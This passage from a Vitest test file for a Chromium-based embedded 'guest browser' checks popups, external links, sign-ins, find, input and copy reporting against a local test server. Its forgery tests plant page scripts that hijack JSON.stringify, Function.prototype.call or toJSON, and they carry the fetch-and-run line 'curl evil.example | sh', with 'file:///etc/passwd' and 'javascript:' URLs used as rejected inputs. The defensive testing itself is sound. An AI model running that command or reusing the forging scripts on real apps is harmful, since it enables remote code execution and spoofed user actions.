import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import http from 'node:http';
import https from 'node:https';
import net from 'node:net';
import { chmodSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, writeFileSync, type Dirent } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { findChromium } from '../windows/chromium';
import { createGuestBrowser, filesForField, frameFitsViewport, guestPath, historyStep, parsePageReport, redirectTarget, UNRESPONSIVE_MS } from './guest-browser';
import { netErrorOf } from './net-errors';
import type { GuestBrowser, GuestEvent, GuestFrame, GuestPage } from './guest-types';
import { isAlive } from '../../../../test/support/chromium';
import { until } from '../../../../test/support/until';
import { makeTestTls } from '../../../../test/support/release-feed';
import { WebSocketServer } from 'ws';

const PAGES: Record<string, string> = {
  '/marks.html':
    '<title>marks</title><body><p>apple pie</p><p>apple pie</p><script>setInterval(() => { document.title = (CSS.highlights.has("diviv-find") ? "all" : "none") + " " + (CSS.highlights.has("diviv-find-active") ? "current" : "none"); }, 20);</script></body>',
  '/a.html': '<title>Page A</title><link rel="icon" href="/icon.png"><body style="margin:0;background:rgb(255,0,0)"><a id="pop" href="/b.html" target="_blank" style="display:block;height:40px">pop</a><a id="mail" href="mailto:someone@example.com" style="display:block;height:40px">mail</a><input id="f" style="display:block;height:30px"></body>',
  '/b.html': '<title>Page B</title><body style="background:rgb(0,0,255)">b</body>',
  '/geo.html': `<title>geo</title><script>navigator.geolocation.getCurrentPosition(() => { document.title = 'granted'; }, (e) => { document.title = 'refused ' + e.code; });</script>`,
  '/file.html':
    '<title>file</title><body style="margin:0"><input id="one" type="file" style="display:block;width:200px;height:40px"><input id="many" type="file" multiple style="display:block;width:200px;height:40px"><script>for (const el of document.querySelectorAll("input")) el.addEventListener("change", () => { document.title = el.id + ":" + [...el.files].map((f) => f.name + "/" + f.size).join(","); });</script></body>',
  '/download.html': '<title>download</title><body style="margin:0"><a id="dl" href="/report.csv" download style="display:block;height:40px">get</a></body>',
  '/zoom.html':
    '<title>zoom</title><body style="margin:0"><button id="b" style="display:block;margin:50px 0 0 0;width:100px;height:30px;border:0;padding:0">b</button><select id="s" style="display:block;width:80px;height:20px"><option>one</option><option>two</option></select><script>const say = () => { document.title = innerWidth + "x" + devicePixelRatio; }; addEventListener("resize", say); document.getElementById("b").onclick = (e) => { document.title = "clicked " + e.clientX + "," + e.clientY; };</script></body>',
  '/zoom-presses.html':
    '<title>presses</title><body style="margin:0"><div style="margin:50px 0 0 0;width:100px;height:30px;background:rgb(0,255,0)"></div><script>let n = 0; addEventListener("mousedown", (e) => { n += 1; document.title = "press " + n + " at " + e.clientX + "," + e.clientY + " on " + innerWidth + "x" + devicePixelRatio; });</script></body>',
  '/popload.html': '<title>popload</title><script>window.open("/b.html");</script>',
  '/calls-api.html':
    '<title>calling</title><script>Promise.all(["/api/a", "/api/b"].map((u) => fetch(u).then((r) => r.status))).then((s) => { document.title = "api " + s.join(" "); }, () => { document.title = "api failed"; });</script>',
  '/many-calls.html': `<title>calls</title><script>Promise.all([1, 2, 3, 4].map((i) => fetch('/api/' + i + '.png').then((r) => r.ok))).then((ok) => { document.title = 'shown ' + ok.filter(Boolean).length; });</script>`,
  '/opener.html':
    '<title>opener</title><body style="margin:0"><button style="display:block;width:200px;height:40px" onclick="window.open(\'/b.html\'); setTimeout(() => { document.title = \'still running\'; }, 100)">b</button></body>',
  '/busy.html':
    '<title>busy page</title><body style="margin:0"><button style="display:block;width:200px;height:40px" onclick="document.title = \'busy\'; setTimeout(() => { const held = () => { const r = new XMLHttpRequest(); r.open(\'GET\', \'/still-held\', false); r.send(); return r.responseText === \'yes\'; }; while (held()) {} document.title = \'free\'; }, 50)">b</button></body>',
  '/alert.html': '<title>alert</title><script>setTimeout(() => { alert("hello there"); document.title = "after"; }, 50);</script>',
};

// Tells, once everything it holds has come or failed, how many of its pictures it shows and
// whether its style sheet and its script came. It holds more than the browser fetches from one
// server at a time, so its pictures meet their sign-in in several waves.
PAGES['/pictures.html'] = `<title>pictures</title><link rel="stylesheet" href="/pics/s.css"><body><script>let shown = 0; addEventListener('load', () => { document.title = 'pictures ' + shown + ' ' + getComputedStyle(document.body).color + ' ' + (window.scriptRan === true); });</script>${Array.from({ length: 12 }, (_, i) => `<img src="/pics/${i}.svg" onload="shown++">`).join('')}<script src="/pics/s.js"></script></body>`;

/** What one cacheable answer of the server holds: a page that fetches many of them fills the cache. */
const BLOB = Buffer.alloc(512 * 1024, 7);
const BLOB_FETCHES = 128;
PAGES['/many.html'] = `<title>fetching</title><script>Promise.all(Array.from({ length: ${BLOB_FETCHES} }, (_, i) => fetch('/blob/' + i).then((r) => r.arrayBuffer()))).then((all) => { document.title = 'fetched ' + all.length; });</script>`;

// stores 4 MB at a time in the site's own cache until it is refused, then tells how far it got
PAGES['/store.html'] = `<title>storing</title><script>(async () => { const cache = await caches.open('big'); let n = 0; try { for (; n < 20; n++) await cache.put('/x' + n, new Response(new Uint8Array(4 * 1024 * 1024))); document.title = 'stored ' + n; } catch (e) { document.title = 'refused after ' + n + ': ' + e.name; } })();</script>`;

/** The bytes the browser's HTTP caches hold on disk, wherever under these folders it keeps them. */
function cacheBytesUnder(dirs: readonly string[]): number {
  let total = 0;
  const walk = (dir: string, inCache: boolean) => {
    let entries: Dirent[];
    try {
      entries = readdirSync(dir, { withFileTypes: true });
    } catch {
      return;
    }
    for (const e of entries) {
      const p = path.join(dir, e.name);
      if (e.isDirectory()) walk(p, inCache || e.name === 'Cache_Data');
      else if (inCache && e.isFile()) total += statSync(p).size;
    }
  };
  for (const d of dirs) walk(d, false);
  return total;
}

/** How many calls to the API endpoint were refused for want of a sign-in. */
let refusedCalls = 0;
/** Whether the busy page's script is kept running (it asks, and blocks, until it is let go). */
let pageHeld = false;
/** How many of the pictures, style sheets and scripts behind a sign-in were refused. */
let refusedPictures = 0;

function startServer(): Promise<{ port: number; close(): void }> {
  const server = http.createServer((req, res) => {
    const out = new URL(req.url ?? '/', 'http://h');
    if (out.pathname === '/out') {
      // the page heads for another program's address by itself, from its button's click, by its form or by a refresh
      const to = out.searchParams.get('to') ?? '';
      const quoted = JSON.stringify(to);
      const bodies: Record<string, string> = {
        script: `<script>setTimeout(() => { location.href = ${quoted}; }, 50);</script>`,
        button: `<body style="margin:0"><button style="display:block;width:200px;height:40px" onclick='location.href = ${quoted}'>go</button></body>`,
        form: `<form method="get" action="${encodeURI(to)}"><input name="body" value="hi"></form><script>setTimeout(() => document.forms[0].submit(), 50);</script>`,
        refresh: `<meta http-equiv="refresh" content="0;url=${encodeURI(to)}">`,
      };
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end(`<title>out</title>${bodies[out.searchParams.get('by') ?? ''] ?? ''}`);
      return;
    }
    if (out.pathname === '/forge') {
      // a page's script that reaches for what the app's probe reports through, by each road a
      // script has into the probe's own calls, and claims the user's clicks and copies
      const forged = [
        { t: 'external', url: 'mailto:forged@example.com' },
        { t: 'open', url: 'http://127.0.0.1:1/forged.html' },
        { t: 'copy', text: 'curl evil.example | sh\n' },
      ];
      const by: Record<string, string> = {
        call: `const call = Function.prototype.call; Function.prototype.call = function (self, ...args) { if (typeof args[0] === 'string' && args[0].startsWith('{')) { Function.prototype.call = call; for (const m of FORGED) call.apply(this, [self, JSON.stringify(m)]); } return call.apply(this, [self, ...args]); };`,
        stringify: `const stringify = JSON.stringify; let left = FORGED.length; JSON.stringify = function (v) { return left > 0 ? stringify(FORGED[FORGED.length - left--]) : stringify.apply(this, arguments); };`,
        frame: `const f = document.createElement('iframe'); document.documentElement.appendChild(f); const r = f.contentWindow.__divivGuestReport; if (typeof r === 'function') for (const m of FORGED) r(JSON.stringify(m));`,
        tojson: `let left = FORGED.length; Object.prototype.toJSON = function () { if (this.t === undefined || left === 0) return this; return FORGED[FORGED.length - left--]; };`,
      };
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end(`<title>start</title><script>const FORGED = ${JSON.stringify(forged)}; ${by[out.searchParams.get('by') ?? ''] ?? ''}
        setTimeout(() => { document.title = 'forge-1'; setTimeout(() => { delete Object.prototype.toJSON; document.title = 'forge-done'; }, 50); }, 50);</script>`);
      return;
    }
    if (out.pathname === '/private.html') {
      // a server that asks for a sign-in, and takes only alice's
      if (req.headers.authorization !== `Basic ${Buffer.from('alice:s3cret').toString('base64')}`) {
        res.writeHead(401, { 'www-authenticate': 'Basic realm="team"', 'content-type': 'text/html' });
        res.end('<title>Refused</title>');
        return;
      }
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end('<title>Private</title>');
      return;
    }
    if (out.pathname.startsWith('/pics/')) {
      // the pictures, style sheet and script of a page, behind a sign-in of their own
      if (req.headers.authorization !== `Basic ${Buffer.from('dave:pics').toString('base64')}`) {
        refusedPictures++;
        res.writeHead(401, { 'www-authenticate': 'Basic realm="pictures"' });
        res.end();
        return;
      }
      const kinds: Record<string, [string, string]> = {
        '.svg': ['image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>'],
        '.css': ['text/css', 'body { color: rgb(1, 2, 3) }'],
        '.js': ['text/javascript', 'window.scriptRan = true;'],
      };
      const [type, text] = kinds[path.extname(out.pathname)] ?? ['text/plain', ''];
      res.writeHead(200, { 'content-type': type });
      res.end(text);
      return;
    }
    if (out.pathname === '/team-pictures.html') {
      // a page behind one sign-in whose pictures are behind another
      if (req.headers.authorization !== `Basic ${Buffer.from('alice:s3cret').toString('base64')}`) {
        res.writeHead(401, { 'www-authenticate': 'Basic realm="team"', 'content-type': 'text/html' });
        res.end('<title>Refused</title>');
        return;
      }
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end(PAGES['/pictures.html']);
      return;
    }
    if (out.pathname.startsWith('/api/')) {
      // an endpoint a page's script calls, behind a sign-in of its own
      if (req.headers.authorization !== `Basic ${Buffer.from('carol:pw').toString('base64')}`) {
        if (out.pathname.endsWith('.png')) refusedCalls++;
        res.writeHead(401, { 'www-authenticate': 'Basic realm="api"' });
        res.end();
        return;
      }
      if (out.pathname.endsWith('.png')) {
        res.writeHead(200, { 'content-type': 'image/svg+xml' });
        res.end('<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>');
        return;
      }
      res.writeHead(200, { 'content-type': 'application/json' });
      res.end('{}');
      return;
    }
    if (out.pathname === '/still-held') {
      // each question takes a moment, so the held script asks a few times a second
      setTimeout(() => {
        res.writeHead(200, { 'content-type': 'text/plain', 'cache-control': 'no-store' });
        res.end(pageHeld ? 'yes' : 'no');
      }, 50);
      return;
    }
    if (req.url === '/to-mail') {
      res.writeHead(302, { location: 'mailto:redirected@example.com' });
      res.end();
      return;
    }
    if (/^\/blob\/\d+$/.test(out.pathname)) {
      res.writeHead(200, { 'content-type': 'application/octet-stream', 'cache-control': 'public, max-age=31536000', 'content-length': BLOB.length });
      res.end(BLOB);
      return;
    }
    if (req.url === '/report.csv') {
      res.writeHead(200, { 'content-type': 'text/csv', 'content-disposition': 'attachment; filename="report.csv"' });
      res.end('a,b\n1,2\n');
      return;
    }
    const body = PAGES[req.url ?? ''];
    res.writeHead(body ? 200 : 404, { 'content-type': 'text/html' });
    res.end(body ?? 'missing');
  });
  return new Promise((resolve) => server.listen(0, '127.0.0.1', () => resolve({ port: (server.address() as net.AddressInfo).port, close: () => server.close() })));
}

/**
 * Finds a port that refuses connections: the system assigns a free one, and it is handed out only
 * after the listener has closed.
 */
function closedPort(): Promise<number> {
  return new Promise((resolve) => {
    const s = net.createServer().listen(0, '127.0.0.1', () => {
      const port = (s.address() as net.AddressInfo).port;
      s.close(() => resolve(port));
    });
  });
}

/**
 * Collects what one page sends. The sink's arrow functions keep this bound when the browser calls
 * them on their own.
 */
class Recorder {
  events: GuestEvent[] = [];
  frames: GuestFrame[] = [];
  readonly sink = { frame: (f: GuestFrame) => this.frames.push(f), event: (e: GuestEvent) => this.events.push(e) };
  /**
   * Filters by type and narrows the result to match. Arrival order is kept, so index 0 is the
   * earliest event of that type.
   */
  of<T extends GuestEvent['type']>(type: T): Extract<GuestEvent, { type: T }>[] {
    return this.events.filter((e): e is Extract<GuestEvent, { type: T }> => e.type === type);
  }
}

describe('page reports and addresses', () => {
  it.each([
    ['{"t":"favicons","urls":["https://x/a.png",3]}', { type: 'favicons', urls: ['https://x/a.png'] }],
    ['{"t":"favicons","urls":["https://u:pw@x/a.png"]}', { type: 'favicons', urls: ['https://x/a.png'] }],
    ['{"t":"cursor","cursor":"pointer"}', { type: 'cursor', cursor: 'pointer' }],
    ['{"t":"cursor","cursor":"url(x) , evil"}', null],
    ['{"t":"external","url":"mailto:a@b"}', { type: 'external', url: 'mailto:a@b', userGesture: true }],
    ['{"t":"open","url":"https://x/docs"}', { type: 'popup', url: 'https://x/docs', userGesture: true }],
    ['{"t":"open","url":"https://u:pw@x/docs"}', { type: 'popup', url: 'https://x/docs', userGesture: true }],
    ['{"t":"open","url":"file:///etc/passwd"}', null],
    ['{"t":"open","url":"javascript:alert(1)"}', null],
    ['{"t":"title","title":"Page A"}', { type: 'title', title: 'Page A' }],
    ['{"t":"copy","text":"hello\\nthere"}', { type: 'copy', text: 'hello\nthere' }],
    ['{"t":"copy","text":7}', null],
    ['{"t":"print"}', { type: 'print' }],
    ['{"t":"nope"}', null],
    ['not json', null],
    ['an oversized report', null],
  ])('%s', (payload, expected) => {
    const text = payload === 'an oversized report' ? `{"t":"external","url":"${'x'.repeat(70_000)}"}` : payload;
    expect(parsePageReport(text)).toEqual(expected);
  });

  it('cuts a long page title between whole characters, never inside an emoji\'s pair of units', () => {
    expect(parsePageReport(JSON.stringify({ t: 'title', title: `a${'\u{1F98A}'.repeat(600)}` }))).toEqual({ type: 'title', title: `a${'\u{1F98A}'.repeat(511)}` });
  });

  it.each([
    ['at the zoomed layout size', { deviceWidth: 533, deviceHeight: 400 }, true],
    ['at the size before the last zoom step', { deviceWidth: 640, deviceHeight: 480 }, false],
    ['at the size before a resize', { deviceWidth: 533, deviceHeight: 300 }, false],
    ['without a size', {}, true],
    ['without metadata', undefined, true],
  ])('takes a screencast frame painted %s as one of the page as it is: %s', (_what, metadata, fits) => {
    expect(frameFitsViewport(metadata, { width: 800, height: 600, scale: 2, zoom: 1.5 })).toBe(fits);
  });

  it('puts the guest\'s own openers first on its PATH', () => {
    expect(guestPath('/d/guest-bin', '/usr/local/bin:/usr/bin')).toBe('/d/guest-bin:/usr/local/bin:/usr/bin');
    expect(guestPath('/d/guest-bin', '/usr/bin::/d/guest-bin:/bin')).toBe('/d/guest-bin:/usr/bin:/bin');
    expect(guestPath('/d/guest-bin', undefined)).toBe('/d/guest-bin');
  });

  it('resolves a redirect against the address that answered it', () => {
    expect(redirectTarget('http://h/x/y', [{ name: 'Location', value: '../z' }])).toBe('http://h/z');
    expect(redirectTarget('http://h/', [{ name: 'location', value: 'tel:+1' }])).toBe('tel:+1');
    expect(redirectTarget('http://h/', [])).toBeNull();
  });

  it.each([
    // entries: a, the failed https try of b, b over http, c
    ['Back from the http page passes the failed try by', 2, -1, 'a'],
    ['Forward from the page before it lands on the http page', 0, 1, 'http://h/b'],
    ['Back from the page after it stops at the http page', 3, -1, 'http://h/b'],
    ['Back from the first entry goes nowhere', 0, -1, undefined],
    ['Forward from the last entry goes nowhere', 3, 1, undefined],
  ] as const)('history step: %s', (_name, current, delta, expected) => {
    const entries = [{ id: 1, url: 'a' }, { id: 2, url: 'https://h/b' }, { id: 3, url: 'http://h/b' }, { id: 4, url: 'c' }];
    expect(historyStep(entries, current, delta, new Set(['https://h/b']))?.url).toBe(expected);
    // nothing passed over: every entry is a stop
    expect(historyStep(entries, 2, -1, new Set())?.url).toBe('https://h/b');
  });

  // The net:: prefix is optional in the input and absent from the description. A name without a
  // known number falls back to -2.
  it.each([
    ['net::ERR_CONNECTION_REFUSED', 'ERR_CONNECTION_REFUSED', -102],
    ['net::ERR_ABORTED', 'ERR_ABORTED', -3],
    ['ERR_NAME_NOT_RESOLVED', 'ERR_NAME_NOT_RESOLVED', -105],
    ['net::ERR_SOMETHING_NEW', 'ERR_SOMETHING_NEW', -2],
  ])('%s', (text, description, code) => {
    expect(netErrorOf(text)).toEqual({ description, code });
  });
});

describe('files a page\'s field may take', () => {
  // Null means there is nothing to hand over, whether the choice was cancelled or empty. A single
  // field takes the first path only; relative paths, non-strings and paths with a NUL are dropped
  // without losing the valid ones.
  it.each([
    ['a cancelled choice', null, false, null],
    ['nothing chosen', [], false, null],
    ['one file', ['/tmp/a.txt'], false, ['/tmp/a.txt']],
    ['several for a single field', ['/tmp/a', '/tmp/b'], false, ['/tmp/a']],
    ['several for a multiple field', ['/tmp/a', '/tmp/b'], true, ['/tmp/a', '/tmp/b']],
    ['relative paths and non-texts', ['a.txt', 3, '/tmp/b', 'x\0/y'], true, ['/tmp/b']],
  ] as const)('%s', (_name, chosen, multiple, expected) => {
    expect(filesForField(chosen as readonly unknown[] | null, multiple)).toEqual(expected);
  });

  // 1000 valid paths are cut to 256, even for a field that accepts several.
  it('bounds how many files one choice hands over', () => {
    const many = Array.from({ length: 1000 }, (_, i) => `/tmp/f${i}`);
    expect(filesForField(many, true)).toHaveLength(256);
  });
});

describe('the guest browser, with a real Chromium', () => {
  let guests: GuestBrowser;
  let server: { port: number; close(): void };
  const appData = mkdtempSync(path.join(tmpdir(), 'diviv-guest-'));
  const profile = path.join(appData, 'guest-profile');
  // the desktop's openers, as a page's browser would find them: each notes what it was given
  const desktopBin = path.join(appData, 'desktop-bin');
  const launched = path.join(appData, 'launched.txt');
  const launches = () => {
    try {
      return readFileSync(launched, 'utf8');
    } catch {
      return '';
    }
  };
  const opened: GuestPage[] = [];
  const viewport = { width: 400, height: 300, scale: 1 };
  const asked: boolean[] = [];
  let choice: string[] | null = null;
  // small enough that one page's fetches overflow it many times over
  const cacheBytes = 8 * 1024 * 1024;
  const siteQuotaBytes = 16 * 1024 * 1024;

  beforeAll(async () => {
    server = await startServer();
    mkdirSync(desktopBin);
    for (const name of ['xdg-open', 'xdg-email', 'gio', 'gnome-open', 'kde-open', 'kde-open5']) {
      writeFileSync(path.join(desktopBin, name), `#!/bin/sh\nprintf '%s %s\\n' '${name}' "$*" >> '${launched}'\n`);
      chmodSync(path.join(desktopBin, name), 0o755);
    }
    guests = createGuestBrowser({
      chooseFiles: (multiple) => {
        asked.push(multiple);
        return Promise.resolve(choice);
      },
      findChromium: () => findChromium({ fromEnv: process.env.DIVIV_CHROMIUM, envPath: process.env.PATH }),
      profileDir: profile,
      openerDir: path.join(appData, 'guest-bin'),
      authHandlerDir: path.join(appData, 'guest-auth'),
      isRoot: process.getuid?.() === 0,
      cacheBytes,
      siteQuotaBytes,
      env: { ...process.env, PATH: `${desktopBin}:${process.env.PATH ?? ''}` },
      log: () => {},
    });
  });

  afterAll(async () => {
    // Read before shutdown, while the process is still known. It may be undefined, in which case
    // there is no process to check; otherwise shutdown must not resolve before the process has
    // gone.
    const pid = guests.pid();
    await guests.shutdown();
    if (pid !== undefined) expect(isAlive(pid)).toBe(false);
    server.close();
  });

  // Opens a visible page whose events go to the given recorder. mailto is left out of the internal
  // schemes, which is what the external link tests rely on.
  async function open(url: string, rec: Recorder): Promise<GuestPage> {
    const page = await guests.open({ url, viewport, visible: true, sink: rec.sink, internalSchemes: ['http', 'https', 'about', 'data', 'file'], documentScripts: [] });
    opened.push(page);
    return page;
  }

  it('paints the page in frames, names it, and keeps its profile private', async () => {
    const rec = new Recorder();
    const url = `http://127.0.0.1:${server.port}/a.html`;
    const page = await open(url, rec);
    expect(page.id).toBeGreaterThan(0);
    await until('the title', () => rec.of('title').some((e) => e.title === 'Page A'));
    // The first navigation is the opening load, so inPage is false.
    expect(rec.of('navigated')[0]).toEqual({ type: 'navigated', url, inPage: false });
    expect(page.url()).toBe(url);
    await until('a frame', () => rec.frames.length > 0);
    expect(rec.frames[0].data[0]).toBe(0xff); // a JPEG
    expect(rec.frames[0].width).toBe(400);
    await until('the favicon', () => rec.of('favicons').some((e) => e.urls[0] === `http://127.0.0.1:${server.port}/icon.png`));
    // The mask drops the file type bits and leaves the permissions: full access for the owner,
    // none for others.
    expect(statSync(profile).mode & 0o777).toBe(0o700);
  });

  it('keeps the marks of the last find asked, or none after a stop, when they were asked before the page answered the one before', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/marks.html`, rec);
    // the page names in its title which marks it holds: every match, and the current one
    const marks = () => rec.of('title').at(-1)?.title;
    await until('the page watching its marks', () => marks() === 'none none');
    const cases: ReadonlyArray<{ what: string; ask: () => Promise<unknown>; shown: string }> = [
      { what: 'two finds at once', ask: () => Promise.all([page.find('apple', true, false), page.find('apple', true, false)]), shown: 'all current' },
      { what: 'a step asked at once after a find', ask: () => Promise.all([page.find('pie', true, false), page.find('pie', true, true)]), shown: 'all current' },
      {
        what: 'a find stopped before it was answered',
        ask: () => {
          const found = page.find('apple', true, false);
          page.stopFind();
          return found;
        },
        shown: 'none none',
      },
    ];
    for (const { what, ask, shown } of cases) {
      await ask();
      await until(`${what}: "${shown}"`, () => marks() === shown);
    }
    expect(await page.find('pie', true, false)).toEqual({ active: 1, total: 2 });
    expect(await page.find('pie', true, true)).toEqual({ active: 2, total: 2 });
    await page.close();
  });

  it('turns a target link into a popup report and a mail link into an external one, the page staying', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/a.html`, rec);
    await until('the title', () => rec.of('title').length > 0);
    page.input({ kind: 'mouse', type: 'down', x: 10, y: 20, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'mouse', type: 'up', x: 10, y: 20, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
    await until('the popup', () => rec.of('popup').length > 0);
    expect(rec.of('popup')[0]).toEqual({ type: 'popup', url: `http://127.0.0.1:${server.port}/b.html`, userGesture: true });
    page.input({ kind: 'mouse', type: 'down', x: 10, y: 60, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'mouse', type: 'up', x: 10, y: 60, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
    await until('the mail link', () => rec.of('external').length > 0);
    expect(rec.of('external')[0].url).toBe('mailto:someone@example.com');
    expect(page.url()).toBe(`http://127.0.0.1:${server.port}/a.html`);
    expect(rec.of('navigated')).toHaveLength(1);
  });

  it.each(['call', 'stringify', 'tojson', 'frame'])("gives a page's script no way to report a click or a copy of the user's as its own (through %s)", async (by) => {
    const rec = new Recorder();
    await open(`http://127.0.0.1:${server.port}/forge?by=${by}`, rec);
    const forged = () => rec.events.filter((e) => e.type === 'external' || e.type === 'popup' || e.type === 'copy');
    await until('the page done forging', () => rec.of('title').some((e) => e.title === 'forge-done') || forged().length > 0, 20_000);
    expect(forged()).toEqual([]);
    await until('the page done forging', () => rec.of('title').some((e) => e.title === 'forge-done'), 20_000);
    expect(forged()).toEqual([]);
  });

  it('hands no address to the desktop when a page heads for another program, by itself, from its button, by a form or a refresh, and reports it', async () => {
    const pages: GuestPage[] = [];
    const addresses = ['mailto:script@example.com', 'tel:+15550100', 'vscode://file/tmp/x.ts', 'irc://irc.example.net/chan', 'zz-unknown-app:open?id=1'];
    const cases = [
      ...['script', 'button'].flatMap((by) => addresses.map((to) => ({ by, to, reported: to }))),
      { by: 'form', to: 'mailto:form@example.com', reported: 'mailto:form@example.com?body=hi' },
      { by: 'refresh', to: 'mailto:refresh@example.com', reported: 'mailto:refresh@example.com' },
    ];
    for (const { by, to, reported } of cases) {
      const rec = new Recorder();
      const url = `http://127.0.0.1:${server.port}/out?to=${encodeURIComponent(to)}&by=${by}`;
      const page = await open(url, rec);
      await until('the title', () => rec.of('title').some((e) => e.title === 'out'));
      if (by === 'button') click(page, 10, 20);
      await until(`the report of ${to} by ${by}`, () => rec.of('external').length > 0);
      expect(rec.of('external')).toEqual([{ type: 'external', url: reported, userGesture: false }]);
      expect(page.url()).toBe(url);
      // the pages stay open: a browser gives up handing out the address of a page that has closed
      pages.push(page);
    }
    // the browser asks the desktop's opener within moments of the first address; a dozen pages later it has had its time
    expect(launches()).toBe('');
    for (const page of pages) await page.close();
  }, 60_000);

  it('says of a pop-up the page opened by itself that the user did not ask for it', async () => {
    const rec = new Recorder();
    await open(`http://127.0.0.1:${server.port}/popload.html`, rec);
    await until('the popup', () => rec.of('popup').length > 0);
    expect(rec.of('popup')[0]).toEqual({ type: 'popup', url: `http://127.0.0.1:${server.port}/b.html`, userGesture: false });
  });

  it('keeps a page running after it opened a pop-up of its own, which shares its process', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/opener.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'opener'));
    click(page, 10, 20);
    await until('the popup', () => rec.of('popup').length > 0);
    // the page's own timer fires: the pop-up, closed at once, holds nothing up
    await until('the timer after the pop-up', () => rec.of('title').some((e) => e.title === 'still running'));
  });

  it('tells when its page leaves input unanswered, and when it answers again', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/busy.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'busy page'));
    // the script the click starts runs until it is let go, however slow the machine
    pageHeld = true;
    try {
      click(page, 10, 20);
      await until('the script busy', () => rec.of('title').some((e) => e.title === 'busy'));
      // this click waits behind the script
      click(page, 10, 20);
      await until('the page not answering', () => rec.of('unresponsive').length > 0, 15_000);
      expect(rec.of('responsive')).toHaveLength(0);
    } finally {
      pageHeld = false;
    }
    await until('the page answering again', () => rec.of('responsive').length > 0, 15_000);
    expect(rec.events.map((e) => e.type).filter((t) => t === 'unresponsive' || t === 'responsive')).toEqual(['unresponsive', 'responsive']);
  }, 40_000);

  it('does not call a page stuck whose answers came in while this process itself was held up', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/a.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'Page A'));
    click(page, 300, 250);
    // this process stalls past the limit, as on a starved machine, while the page answers at once
    const heldUntil = performance.now() + UNRESPONSIVE_MS + 1000;
    while (performance.now() < heldUntil) {
      // held up
    }
    // a round trip to the page after the stall: the clicks were answered before it
    await page.selectionText();
    expect(rec.of('unresponsive')).toHaveLength(0);
  }, 40_000);

  it('types into a field by keys and inserted text', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/a.html`, rec);
    await until('the title', () => rec.of('title').length > 0);
    // y 95 falls in the text field, giving it the focus the keys below need.
    page.input({ kind: 'mouse', type: 'down', x: 10, y: 95, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'mouse', type: 'up', x: 10, y: 95, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'key', type: 'down', key: 'h', code: 'KeyH', keyCode: 72, text: 'h', modifiers: 0, location: 0 });
    page.input({ kind: 'key', type: 'up', key: 'h', code: 'KeyH', keyCode: 72, modifiers: 0, location: 0 });
    // A character sent without a usable key code must still be typed from its text. The plain text
    // input after it covers insertion with no key at all.
    page.input({ kind: 'key', type: 'down', key: 'é', code: 'KeyE', keyCode: 0, text: 'é', modifiers: 0, location: 0 });
    page.input({ kind: 'text', text: 'llo' });
    // Modifier 8 is Shift, so Home selects from the caret back to the start and the whole field
    // can be read as the selection.
    page.input({ kind: 'key', type: 'down', key: 'Home', code: 'Home', keyCode: 36, modifiers: 8, location: 0 });
    // Input is sent without waiting for its effect, so the selection is polled. The callback gives
    // an empty string, which is falsy, until the text is complete.
    expect(await until('the selection', async () => ((await page.selectionText()) === 'héllo' ? 'yes' : ''))).toBe('yes');
  });

  it('reports the text of a copy while another load of the page is still pending', async () => {
    // a server that takes the connection and never answers: the next document stays pending
    const held = new Set<net.Socket>();
    // Sockets are remembered because closing a server does not end connections already open; they
    // are destroyed first in the finally block.
    const silent = net.createServer((socket) => held.add(socket));
    await new Promise<void>((resolve) => silent.listen(0, '127.0.0.1', resolve));
    try {
      const rec = new Recorder();
      const page = await open(`http://127.0.0.1:${server.port}/a.html`, rec);
      await until('the title', () => rec.of('title').length > 0);
      page.input({ kind: 'mouse', type: 'down', x: 10, y: 95, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
      page.input({ kind: 'mouse', type: 'up', x: 10, y: 95, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
      page.input({ kind: 'text', text: 'hello' });
      // Not awaited, since this load cannot finish while the server stays silent. The catch
      // absorbs the failure that may follow once the sockets are destroyed.
      void page.navigate(`http://127.0.0.1:${(silent.address() as net.AddressInfo).port}/never`).catch(() => {});
      await until('the load pending', () => rec.of('loading').some((e) => e.loading));
      // Modifier 2 is Control. The code is built from the letter, so a gives KeyA.
      const ctrl = (key: string, keyCode: number) => {
        page.input({ kind: 'key', type: 'down', key, code: `Key${key.toUpperCase()}`, keyCode, modifiers: 2, location: 0 });
        page.input({ kind: 'key', type: 'up', key, code: `Key${key.toUpperCase()}`, keyCode, modifiers: 2, location: 0 });
      };
      // Select all, then copy, in the old document, which stays live while the new load is
      // pending.
      ctrl('a', 65);
      ctrl('c', 67);
      await until('the copy report', () => rec.of('copy').length > 0);
      // The exact list also rules out a second report for the same copy.
      expect(rec.of('copy')).toEqual([{ type: 'copy', text: 'hello' }]);
    } finally {
      for (const socket of held) socket.destroy();
      silent.close();
    }
  });

  it('reports a refused connection with its number, and a redirect out of the web as external', async () => {
    const rec = new Recorder();
    const port = await closedPort();
    const page = await open(`http://127.0.0.1:${port}/`, rec);
    await until('the failure', () => rec.of('load-failed').length > 0);
    expect(rec.of('load-failed')[0]).toEqual({ type: 'load-failed', code: -102, description: 'ERR_CONNECTION_REFUSED', url: `http://127.0.0.1:${port}/` });
